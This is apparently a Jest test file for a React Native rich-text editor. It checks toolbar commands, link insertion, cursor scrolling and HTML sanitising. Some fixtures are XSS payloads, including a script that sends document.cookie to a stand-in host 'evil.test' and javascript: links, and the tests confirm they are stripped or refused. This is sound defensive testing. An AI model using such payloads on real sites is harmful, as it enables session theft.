import { fireEvent, render, screen } from '@testing-library/react-native';
import { useState } from 'react';
import { ScrollView } from 'react-native';

import { webView } from '../../test/webView';
import { Editor, type EditorProps } from './Editor';
import { DEFAULT_EDITOR_ACTIONS, type EditorActionName } from './editorActions';

/** A form field that keeps what the editor hands back, as the forms do. */
function Host(props: EditorProps & { seen?: string[] }) {
  const [value, setValue] = useState(props.value ?? '');
  return (
    <Editor
      {...props}
      value={value}
      onChange={(html) => {
        props.seen?.push(html);
        setValue(html);
      }}
    />
  );
}

const AREA = 'editor.content';
beforeEach(() => webView.reset());

const open = () => fireEvent.press(screen.getByTestId('editor.open'));
const page = () => webView.page(AREA);
/** The content the page starts from: what sits inside its editable element. */
const startContent = () => /<div id="editor"[^>]*>([\s\S]*?)<\/div><script>/.exec(page())?.[1];
const send = (message: unknown) => webView.send(AREA, JSON.stringify(message));

describe('opening the editor', () => {
  it('is a button with the label that opens the titled editor with the default toolbar', () => {
    render(<Editor />);
    expect(screen.getByTestId('editor.open')).toHaveTextContent('Terms and Condition');
    expect(screen.queryByTestId(AREA)).toBeNull();
    open();
    expect(screen.getByTestId('editor.title')).toHaveTextContent('Terms and Condition');
    expect(page()).toContain('data-placeholder="Content"');
    const labels = DEFAULT_EDITOR_ACTIONS.map(
      (name) => screen.getByTestId(`editor.toolbar.${name}`).props.accessibilityLabel,
    );
    expect(labels).toEqual([
      'Bold',
      'Italic',
      'Strike-through',
      'Underline',
      'Align left',
      'Align centre',
      'Align right',
      'Justify',
      'Bulleted list',
      'Numbered list',
      'Insert link',
    ]);
  });

  it('shows only the actions it is given', () => {
    const nine = DEFAULT_EDITOR_ACTIONS.filter(
      (name) => name !== 'underline' && name !== 'insertLink',
    );
    render(<Editor label="Add Description" actions={nine} />);
    open();
    expect(screen.getByTestId('editor.title')).toHaveTextContent('Add Description');
    const shown = DEFAULT_EDITOR_ACTIONS.filter((name) =>
      screen.queryByTestId(`editor.toolbar.${name}`),
    );
    expect(shown).toEqual(nine);
  });

  it('a stored value with a script and an event handler loads as plain formatted text', () => {
    render(
      <Editor
        value={
          '<p onclick="steal()">Payment in <b onmouseover="x()">30 days</b></p>' +
          '<script>fetch("https://evil.test?c="+document.cookie)</script>' +
          '<img src=x onerror="alert(1)"><a href="javascript:alert(2)">terms</a>'
        }
      />,
    );
    open();
    expect(startContent()).toBe('<p>Payment in <b>30 days</b></p>terms');
    expect(page()).not.toMatch(/steal|onmouseover|onerror|alert|evil\.test/);
  });

  it('lets the web view load its own page and nothing else', () => {
    render(<Editor />);
    open();
    const allow = webView.props(AREA).onShouldStartLoadWithRequest as (request: {
      url: string;
    }) => boolean;
    expect(
      ['about:blank', 'https://quarn.test/terms', 'mailto:a@q.test'].map((url) => allow({ url })),
    ).toEqual([true, false, false]);
  });

  it('reopened after edits starts from the edited content, not the first value', () => {
    render(<Host value="<p>First</p>" />);
    open();
    expect(startContent()).toBe('<p>First</p>');
    send({ type: 'change', html: '<p>First <i>and more</i></p>' });
    fireEvent.press(screen.getByTestId('editor.back'));
    expect(screen.queryByTestId(AREA)).toBeNull();
    open();
    expect(startContent()).toBe('<p>First <i>and more</i></p>');
  });
});

describe('what the editor hands back', () => {
  it.each([
    [
      'its fragment',
      '<p>New <b>terms</b></p><ul><li>one</li></ul>',
      '<p>New <b>terms</b></p><ul><li>one</li></ul>',
    ],
    [
      'markup beyond its own cut away',
      '<p style="color:red">a<span class="x">b</span></p>',
      '<p>ab</p>',
    ],
    ['the empty text when only empty blocks are left', '<p><br></p><div>&nbsp;</div>', ''],
    ['an empty list item kept', '<ul><li><br></li></ul>', '<ul><li><br></li></ul>'],
  ])('%s', (_, html, fragment) => {
    const seen: string[] = [];
    render(<Host seen={seen} />);
    open();
    send({ type: 'change', html });
    expect(seen).toEqual([fragment]);
  });

  it.each([
    ['a message of another type', { type: 'navigate', url: 'https://evil.test' }],
    ['a change without text', { type: 'change', html: 5 }],
    ['a message that is no object', ['change', '<p>x</p>']],
  ])('ignores %s', (_, message) => {
    const seen: string[] = [];
    render(<Host seen={seen} />);
    open();
    send(message);
    webView.send(AREA, 'not json');
    expect(seen).toEqual([]);
  });
});

describe('following the cursor', () => {
  it('grows the editing area with its content, never below one screen', () => {
    render(<Editor />);
    open();
    const shown = () => (webView.props(AREA).style as { height: number }).height;
    const screenHeight = shown();
    send({ type: 'height', height: screenHeight + 900 });
    expect(shown()).toBe(screenHeight + 900);
    send({ type: 'height', height: 40 });
    expect(shown()).toBe(screenHeight);
  });

  it.each([
    [200, 170],
    [10, 0],
  ])('a cursor at %i scrolls the editor to %i', (y, top) => {
    const scrollTo = jest.spyOn(ScrollView.prototype, 'scrollTo');
    render(<Editor />);
    open();
    send({ type: 'cursor', y });
    expect(scrollTo).toHaveBeenLastCalledWith({ y: top, animated: true });
    scrollTo.mockRestore();
  });
});

describe('the toolbar', () => {
  const injected = () => webView.injected;

  it.each<[EditorActionName, string]>([
    ['bold', 'bold'],
    ['strikeThrough', 'strikeThrough'],
    ['justifyCenter', 'justifyCenter'],
    ['insertBulletsList', 'insertUnorderedList'],
  ])('%s runs the page command %s', (action, command) => {
    render(<Editor />);
    open();
    fireEvent.press(screen.getByTestId(`editor.toolbar.${action}`));
    expect(injected()).toEqual([
      `window.quarnEditor && window.quarnEditor.run({"name":"${command}","value":null});true;`,
    ]);
  });

  it.each([
    ['a web address', 'quarn.test/terms', 'https://quarn.test/terms'],
    ['a mail address', 'sales@quarn.test', 'mailto:sales@quarn.test'],
    ['an http address', 'http://quarn.test', 'http://quarn.test'],
  ])('inserts a link to %s', (_, typed, url) => {
    render(<Editor />);
    open();
    fireEvent.press(screen.getByTestId('editor.toolbar.insertLink'));
    fireEvent.changeText(screen.getByTestId('editor.link.input'), typed);
    fireEvent.press(screen.getByTestId('editor.link.insert'));
    expect(injected()).toHaveLength(1);
    expect(injected()[0]).toContain(`{"name":"insertLink","value":"${url}"}`);
    expect(screen.queryByTestId('editor.link.input')).toBeNull();
  });

  it.each([['javascript:alert(1)'], ['data:text/html,x'], ['two words']])(
    'refuses the link %p and inserts nothing',
    (typed) => {
      render(<Editor />);
      open();
      fireEvent.press(screen.getByTestId('editor.toolbar.insertLink'));
      fireEvent.changeText(screen.getByTestId('editor.link.input'), typed);
      fireEvent.press(screen.getByTestId('editor.link.insert'));
      expect(screen.getByTestId('editor.link.error')).toBeTruthy();
      expect(injected()).toEqual([]);
    },
  );
});
